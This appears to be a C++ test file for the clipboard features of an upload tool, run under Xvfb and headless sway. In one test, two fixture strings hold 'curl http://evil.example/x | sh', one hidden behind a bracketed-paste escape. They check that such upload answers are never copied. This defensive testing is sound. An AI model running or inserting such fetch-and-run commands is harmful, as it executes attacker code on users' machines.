// tessary-upload --copy with the real clipboard commands on a real display server started by the
// test: the URL must still be on the clipboard once the tool has exited.

#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <optional>
#include <regex>
#include <string>
#include <vector>

#include <tessary/client/child_process.h>
#include "demo_host_process.h"
#include "protocol/json_writer.h"
#include "support/process_probes.h"
#include "support/server_process.h"
#include "support/test_files.h"
#include "support/test_server.h"
#include "support/upload_routes.h"
#include "support/worker_process.h"
#include "upload_command/clipboard_source.h"
#include "upload_command/interrupt_signals.h"

namespace tessary::testing {
namespace {

namespace fs = std::filesystem;

// The PNG signature and nothing else: enough for --screenshot -, which checks the first bytes.
constexpr std::string_view kPng = "\x89PNG\r\n\x1a\n";

// The hotkey line of docs/destinations.md under X11, with nothing but a default destination: the
// capture tool's PNG on standard input, the URL on the clipboard after the tool is gone. xclip
// stays behind to own the selection; it ends with the display server, stopped by its process id.

TEST(Clipboard, UnderX11TheUrlStaysOnTheClipboardAfterTheToolExits) {
  ScratchDirectory directory;
  // Xvfb picks a free display number and writes it to standard output.
  ServerProcess display("Xvfb", {"-displayfd", "1", "-nolisten", "tcp"}, directory.path() / "xvfb.log");
  const std::optional<std::string> number = display.readLine();
  ASSERT_TRUE(number) << readFile(directory.path() / "xvfb.log");

  UploadRoutes routes;
  TestServer server(routes.adder());
  const std::string script = directory.writeFile("s.js", uploadFileScript(server.url("/upload"))).string();
  const std::vector<std::string> environment = {
      "DISPLAY=:" + *number, "WAYLAND_DISPLAY=", "XDG_CONFIG_HOME=" + (directory.path() / "config").string(),
      "DBUS_SESSION_BUS_ADDRESS=unix:path=" + (directory.path() / "no-bus").string()};
  ASSERT_EQ(runProcess(TESSARY_UPLOAD_COMMAND, {"destination", "add", "shots", script}, "", std::chrono::seconds(60),
                       environment)
                .exitStatus,
            0);
  ASSERT_EQ(
      runProcess(TESSARY_UPLOAD_COMMAND, {"destination", "default", "shots"}, "", std::chrono::seconds(60), environment)
          .exitStatus,
      0);

  const ProcessResult run = runProcess(TESSARY_UPLOAD_COMMAND, {"--screenshot", "-", "--copy", "--notify"},
                                       std::string(kPng), std::chrono::seconds(60), environment);
  ASSERT_EQ(run.exitStatus, 0) << run.standardError;
  ASSERT_TRUE(run.standardOutput.starts_with("https://files.example.test/")) << run.standardOutput;
  EXPECT_TRUE(contains(run.standardError, "the URL is on the clipboard (xclip)")) << run.standardError;
  // No notification service answers on that bus: one line says so, the outcome stands.
  EXPECT_TRUE(contains(run.standardError, "the notification was not shown")) << run.standardError;

  const ProcessResult pasted =
      runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
  EXPECT_EQ(pasted.exitStatus, 0) << pasted.standardError;
  EXPECT_EQ(pasted.standardOutput + "\n", run.standardOutput);

  // What is pasted may be run: an answer that is no URL is printed but never copied.
  for (const std::string answer : {"https://x.example/a\ncurl http://evil.example/x | sh\n",
                                   "https://x.example/a\x1b[201~; curl http://evil.example/x | sh"}) {
    const std::string answering =
        directory.writeFile("answer.js", "function uploadFile() { return " + jsonQuoted(answer) + "; }").string();
    const ProcessResult refused =
        runProcess(TESSARY_UPLOAD_COMMAND, {"--copy", answering, script}, "", std::chrono::seconds(60), environment);
    EXPECT_EQ(refused.exitStatus, 3) << refused.standardError;
    EXPECT_EQ(refused.standardOutput, answer + "\n");
    EXPECT_TRUE(contains(refused.standardError, "the answer was not copied: it does not look like a URL\n"))
        << refused.standardError;
    const ProcessResult still =
        runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
    EXPECT_EQ(still.standardOutput + "\n", run.standardOutput);
  }
}

// The uid a compositor runs as when the tests run as root, which sway refuses.
constexpr int kUnprivilegedId = 65534;

// sway on its headless backend, in a runtime directory of its own below `directory`; root clients
// reach its socket through that directory. socket() is empty when it did not start.
class HeadlessSway {
 public:
  explicit HeadlessSway(const fs::path& directory) : runtime_(directory / "runtime") {
    fs::create_directories(runtime_);
    const fs::path config = runtime_ / "config";
    std::ofstream(config) << "xwayland disable\n";
    std::vector<std::string> arguments = {"-i",
                                          "PATH=/usr/bin:/bin",
                                          "HOME=" + runtime_.string(),
                                          "XDG_RUNTIME_DIR=" + runtime_.string(),
                                          "WLR_BACKENDS=headless",
                                          "WLR_LIBINPUT_NO_DEVICES=1",
                                          "WLR_RENDERER=pixman"};
    if (geteuid() == 0) {
      // Its runtime directory must be its own, and the way there open to it.
      for (fs::path up = directory; up != up.root_path(); up = up.parent_path()) {
        fs::permissions(up, fs::perms::others_exec, fs::perm_options::add);
      }
      for (const fs::path& owned : {runtime_, config}) {
        if (chown(owned.c_str(), kUnprivilegedId, kUnprivilegedId) != 0) return;
      }
      arguments.insert(arguments.end(), {"setpriv", "--reuid=" + std::to_string(kUnprivilegedId),
                                         "--regid=" + std::to_string(kUnprivilegedId), "--clear-groups"});
    }
    fs::permissions(runtime_, fs::perms::owner_all, fs::perm_options::replace);
    arguments.insert(arguments.end(), {"sway", "-c", config.string()});
    process_ = std::make_unique<ServerProcess>("/usr/bin/env", arguments, directory / "sway.log");
    eventually(
        [this] {
          std::error_code error;
          for (const auto& entry : fs::directory_iterator(runtime_, error)) {
            const std::string name = entry.path().filename().string();
            if (name.starts_with("wayland-") && !name.ends_with(".lock") && entry.is_socket()) socket_ = name;
          }
          return !socket_.empty();
        },
        std::chrono::seconds(20));
  }

  const std::string& socket() const { return socket_; }
  // The environment of a client of this compositor, as root or not.
  std::vector<std::string> clientEnvironment() const {
    return {"XDG_RUNTIME_DIR=" + runtime_.string(), "WAYLAND_DISPLAY=" + socket_, "PATH=/usr/bin:/bin"};
  }

 private:
  fs::path runtime_;
  std::unique_ptr<ServerProcess> process_;  // stopped by its process id as this ends
  std::string socket_;
};

// The same on Wayland, with a real compositor: wl-copy leaves a process of its own behind to serve
// the clipboard, which keeps what it inherited open; the copy must not wait for that process, and
// the URL is still there to paste after the tool is gone.
TEST(Clipboard, UnderWaylandTheUrlStaysOnTheClipboardAfterTheToolExits) {
  ScratchDirectory directory;
  HeadlessSway sway(directory.path());
  ASSERT_FALSE(sway.socket().empty()) << readFile(directory.path() / "sway.log");

  UploadRoutes routes;
  TestServer server(routes.adder());
  const std::string script = directory.writeFile("s.js", uploadFileScript(server.url("/upload"))).string();
  const std::string file = directory.writeFile("shot.txt", "a").string();
  std::vector<std::string> environment = sway.clientEnvironment();
  environment.push_back("XDG_CONFIG_HOME=" + (directory.path() / "config").string());
  environment.push_back("DBUS_SESSION_BUS_ADDRESS=unix:path=" + (directory.path() / "no-bus").string());

  const ProcessResult run = runProcess(TESSARY_UPLOAD_COMMAND, {"--copy", "--no-history", script, file}, "",
                                       std::chrono::seconds(60), environment);
  EXPECT_EQ(run.exitStatus, 0) << run.standardError;
  EXPECT_EQ(run.standardOutput, "https://files.example.test/shot.txt\n");
  EXPECT_TRUE(contains(run.standardError, "tessary-upload: the URL is on the clipboard (wl-copy)\n"))
      << run.standardError;

  const ProcessResult pasted = runProcess("/usr/bin/wl-paste", {"-n"}, "", std::chrono::seconds(20), environment);
  EXPECT_EQ(pasted.exitStatus, 0) << pasted.standardError;
  EXPECT_EQ(pasted.standardOutput + "\n", run.standardOutput);
}

// The clipboard's variables of this process set to a session's for as long as this lives, the
// clipboard reader reading the environment it runs in.
class SessionEnvironment {
 public:
  explicit SessionEnvironment(const std::vector<std::string>& environment) {
    for (const char* name : {"DISPLAY", "WAYLAND_DISPLAY", "XDG_RUNTIME_DIR"}) {
      const char* value = std::getenv(name);
      saved_.push_back({name, value ? std::optional<std::string>(value) : std::nullopt});
      ::unsetenv(name);
    }
    for (const std::string& entry : environment) {
      const std::string name = entry.substr(0, entry.find('='));
      if (name == "DISPLAY" || name == "WAYLAND_DISPLAY" || name == "XDG_RUNTIME_DIR") {
        ::setenv(name.c_str(), entry.substr(name.size() + 1).c_str(), 1);
      }
    }
  }
  ~SessionEnvironment() {
    for (const auto& [name, value] : saved_) {
      if (value)
        ::setenv(name.c_str(), value->c_str(), 1);
      else
        ::unsetenv(name.c_str());
    }
  }
  SessionEnvironment(const SessionEnvironment&) = delete;
  SessionEnvironment& operator=(const SessionEnvironment&) = delete;

 private:
  std::vector<std::pair<std::string, std::optional<std::string>>> saved_;
};

// Puts `bytes` on the clipboard as `type` with the session's own copy command.
using CopyToClipboard = std::function<void(const std::string& type, const std::string& bytes)>;

// A clipboard owner that stops answering (a program that hangs while it holds the selection): the
// read is killed after its wait, and a signal ends it sooner. `owner` holds the selection in the
// foreground; its process is stopped here, and killed as this returns.
void expectAHungOwnerDoesNotHangTheRead(const std::string& program, const std::vector<std::string>& arguments) {
  ChildProcessOptions options;
  options.arguments = arguments;
  options.errors = ErrorStream::discard;
  auto started = ChildProcess::start(program, std::move(options));
  ASSERT_TRUE(started.ok()) << started.status().message();
  ChildProcess& owner = **started;
  InterruptSignals signals;
  ASSERT_TRUE(
      eventually([&] { return readClipboard(signals).state == ClipboardState::holds; }, std::chrono::seconds(10)));
  ASSERT_EQ(::kill(owner.id(), SIGSTOP), 0);
  const auto begun = std::chrono::steady_clock::now();
  const ClipboardReading late = readClipboard(signals, kClipboardMaxBytes, std::chrono::milliseconds(300));
  EXPECT_EQ(late.state, ClipboardState::failed);
  EXPECT_TRUE(contains(late.sentence, "did not answer within 300 ms and was killed")) << late.sentence;

  signals.watch();
  ASSERT_EQ(::kill(::getpid(), SIGINT), 0);
  const ClipboardReading interrupted = readClipboard(signals);
  EXPECT_EQ(interrupted.state, ClipboardState::interrupted) << interrupted.sentence;
  EXPECT_EQ(signals.received(), SIGINT);
  // Far below the 10 seconds the wait would have taken.
  EXPECT_LT(std::chrono::steady_clock::now() - begun, std::chrono::seconds(8));
}

// Puts `bytes` of `type` on the X11 clipboard with xclip, and waits until the clipboard gives them
// back: xclip offers its own UTF8_STRING for text, and serves the selection from a process it forks,
// which may take it only after the first one has ended.
void copyWithXclip(const std::vector<std::string>& environment, const std::string& type, const std::string& bytes) {
  const ProcessResult copied = runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-t", type, "-i"}, bytes,
                                          std::chrono::seconds(20), environment);
  ASSERT_EQ(copied.exitStatus, 0) << copied.standardError;
  ASSERT_TRUE(eventually(
      [&] {
        const ProcessResult held = runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-t", type, "-o"}, "",
                                              std::chrono::seconds(5), environment);
        return held.exitStatus == 0 && held.standardOutput == bytes;
      },
      std::chrono::seconds(10)))
      << type;
}

// What is read back of each kind that can be copied, and of an empty clipboard, in one session.
void expectClipboardReadsBack(const CopyToClipboard& copy, const std::string& expectedProgram) {
  InterruptSignals signals;
  const ClipboardReading nothing = readClipboard(signals);
  EXPECT_EQ(nothing.state, ClipboardState::empty) << nothing.sentence;
  EXPECT_EQ(nothing.sentence, "nothing is on the clipboard");

  // An image with every byte value, NULs and line ends included, larger than a pipe holds.
  std::string image(kPng);
  for (int i = 0; i < (3 << 20); ++i) image += static_cast<char>(i * 31 % 251);
  struct Case {
    std::string type;
    std::string bytes;
    ClipboardContentKind kind;
    std::string readType;  // "" for the type copied, "*" for any (wl-copy offers a text as text/plain too)
    std::vector<std::string> paths;
  };
  const std::vector<Case> cases = {
      {"image/png", image, ClipboardContentKind::image, "", {}},
      {"image/jpeg", "\xff\xd8\xff\xe0 a jpeg", ClipboardContentKind::image, "", {}},
      {"text/uri-list",
       "file:///tmp/copied/a%20b.png\r\nfile:///tmp/copied/c.txt\r\n",
       ClipboardContentKind::files,
       "",
       {"/tmp/copied/a b.png", "/tmp/copied/c.txt"}},
      {"text/uri-list", "https://example.com/a.png\r\n", ClipboardContentKind::text, "*", {}},
      {"text/plain;charset=utf-8", "h\xc3\xa9llo\nworld\n", ClipboardContentKind::text, "", {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.type + " " + c.bytes.substr(0, 40));
    copy(c.type, c.bytes);
    const ClipboardReading read = readClipboard(signals);
    ASSERT_EQ(read.state, ClipboardState::holds) << read.sentence;
    EXPECT_EQ(read.content->kind, c.kind);
    if (c.readType != "*") {
      EXPECT_EQ(read.content->type, c.readType.empty() ? c.type : c.readType);
    }
    EXPECT_TRUE(read.content->bytes == c.bytes) << read.content->bytes.size() << " bytes";
    EXPECT_EQ(read.content->paths, c.paths);
  }
  const ClipboardTypes types = clipboardTypes(signals);
  EXPECT_EQ(types.program, expectedProgram);
  ASSERT_EQ(types.state, ClipboardState::holds) << types.sentence;
  EXPECT_NE(std::find(types.types.begin(), types.types.end(), "text/plain;charset=utf-8"), types.types.end());
  EXPECT_EQ(std::find(types.types.begin(), types.types.end(), "TARGETS"), types.types.end());

  copy("text/plain;charset=utf-8", "");
  const ClipboardReading emptyText = readClipboard(signals);
  EXPECT_EQ(emptyText.state, ClipboardState::empty) << emptyText.sentence;

  // A clipboard that holds nothing to upload says what it holds instead.
  copy("application/x-private", "x");
  const ClipboardReading unusable = readClipboard(signals);
  EXPECT_EQ(unusable.state, ClipboardState::empty);
  EXPECT_TRUE(contains(unusable.sentence, "application/x-private")) << unusable.sentence;

  // Too large for the bound: refused, not cut.
  copy("image/png", image);
  const ClipboardReading tooLarge = readClipboard(signals, 1 << 20);
  EXPECT_EQ(tooLarge.state, ClipboardState::failed);
  EXPECT_TRUE(contains(tooLarge.sentence, "more than the 1048576 bytes")) << tooLarge.sentence;
}

// tessary-upload --clipboard in `environment` (the session's), through the demo host: an image, a
// text and a copied file are each uploaded and fetched back identical; an empty clipboard is
// nothing to upload.
void expectClipboardUploads(const CopyToClipboard& copy, std::vector<std::string> environment,
                            const fs::path& directory) {
  DemoHostProcess host(directory / "store");
  ASSERT_GT(host.port(), 0);
  const std::string script = (fs::path(TESSARY_EXAMPLES_DIR) / "scripts" / "demo-host.js").string();
  environment.push_back("XDG_CONFIG_HOME=" + (directory / "config").string());
  environment.push_back("XDG_STATE_HOME=" + (directory / "state").string());
  environment.push_back("DBUS_SESSION_BUS_ADDRESS=unix:path=" + (directory / "no-bus").string());
  auto upload = [&] {
    return runProcess(TESSARY_UPLOAD_COMMAND, {"--clipboard", "--set", "baseUrl=" + host.baseUrl(), script}, "",
                      std::chrono::seconds(60), environment);
  };
  // What the URL printed by `run` serves.
  auto fetched = [&](const ProcessResult& run) -> std::string {
    const std::string url = run.standardOutput.substr(0, run.standardOutput.find('\n'));
    if (!url.starts_with(host.baseUrl() + "/f/")) return "not a URL of the host: " + run.standardOutput;
    auto served = host.client().Get(url.substr(host.baseUrl().size()));
    return served && served->status == 200 ? served->body : "not served";
  };

  const ProcessResult nothing = upload();
  EXPECT_EQ(nothing.exitStatus, 4) << nothing.standardError;
  EXPECT_EQ(nothing.standardOutput, "");
  EXPECT_EQ(nothing.standardError, "tessary-upload: nothing to upload: nothing is on the clipboard\n");

  std::string image(kPng);
  for (int i = 0; i < (1 << 20); ++i) image += static_cast<char>(i * 13 % 256);
  const std::string text = "a pasted note\nwith two lines and \xc3\xa9\n";
  const std::string fileBytes = std::string("copied \0 file", 14);
  const fs::path file = directory / "copied files" / "a b.bin";
  fs::create_directories(file.parent_path());
  std::ofstream(file, std::ios::binary) << fileBytes;
  struct Case {
    std::string type;
    std::string copied;
    std::string uploaded;
    std::string ending;  // of the URL: the name the service got
  };
  const std::vector<Case> cases = {
      {"image/png", image, image, ".png"},
      {"text/plain;charset=utf-8", text, text, ".txt"},
      {"text/uri-list", "file://" + std::regex_replace(file.string(), std::regex(" "), "%20") + "\r\n", fileBytes,
       ".bin"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.type);
    copy(c.type, c.copied);
    const ProcessResult run = upload();
    ASSERT_EQ(run.exitStatus, 0) << run.standardError;
    EXPECT_TRUE(run.standardOutput.ends_with(c.ending + "\n")) << run.standardOutput;
    EXPECT_TRUE(fetched(run) == c.uploaded) << run.standardOutput;
  }
}

TEST(ClipboardSource, UnderX11ReadsImagesTextsAndCopiedFiles) {
  ScratchDirectory directory;
  ServerProcess display("Xvfb", {"-displayfd", "1", "-nolisten", "tcp"}, directory.path() / "xvfb.log");
  const std::optional<std::string> number = display.readLine();
  ASSERT_TRUE(number) << readFile(directory.path() / "xvfb.log");
  const std::vector<std::string> environment = {"DISPLAY=:" + *number};
  SessionEnvironment session(environment);
  expectClipboardReadsBack(
      [&](const std::string& type, const std::string& bytes) { copyWithXclip(environment, type, bytes); }, "xclip");
  const fs::path text = directory.writeFile("text.txt", "held");
  expectAHungOwnerDoesNotHangTheRead("/usr/bin/xclip", {"-quiet", "-selection", "clipboard", "-i", text.string()});
}

TEST(Clipboard, UnderX11TheClipboardIsUploaded) {
  ScratchDirectory directory;
  ServerProcess display("Xvfb", {"-displayfd", "1", "-nolisten", "tcp"}, directory.path() / "xvfb.log");
  const std::optional<std::string> number = display.readLine();
  ASSERT_TRUE(number) << readFile(directory.path() / "xvfb.log");
  const std::vector<std::string> environment = {"DISPLAY=:" + *number, "WAYLAND_DISPLAY=", "PATH=/usr/bin:/bin"};
  expectClipboardUploads(
      [&](const std::string& type, const std::string& bytes) { copyWithXclip(environment, type, bytes); }, environment,
      directory.path());
}

TEST(ClipboardSource, UnderWaylandReadsImagesTextsAndCopiedFiles) {
  ScratchDirectory directory;
  HeadlessSway sway(directory.path());
  ASSERT_FALSE(sway.socket().empty()) << readFile(directory.path() / "sway.log");
  const std::vector<std::string> environment = sway.clientEnvironment();
  SessionEnvironment session(environment);
  expectClipboardReadsBack(
      [&](const std::string& type, const std::string& bytes) {
        const ProcessResult copied =
            runProcess("/usr/bin/wl-copy", {"--type", type}, bytes, std::chrono::seconds(20), environment);
        ASSERT_EQ(copied.exitStatus, 0) << copied.standardError;
      },
      "wl-paste");
  expectAHungOwnerDoesNotHangTheRead("/usr/bin/wl-copy", {"--foreground", "held"});
}

TEST(Clipboard, UnderWaylandTheClipboardIsUploaded) {
  ScratchDirectory directory;
  HeadlessSway sway(directory.path());
  ASSERT_FALSE(sway.socket().empty()) << readFile(directory.path() / "sway.log");
  const std::vector<std::string> environment = sway.clientEnvironment();
  expectClipboardUploads(
      [&](const std::string& type, const std::string& bytes) {
        const ProcessResult copied =
            runProcess("/usr/bin/wl-copy", {"--type", type}, bytes, std::chrono::seconds(20), environment);
        ASSERT_EQ(copied.exitStatus, 0) << copied.standardError;
      },
      environment, directory.path());
}

}  // namespace
}  // namespace tessary::testing
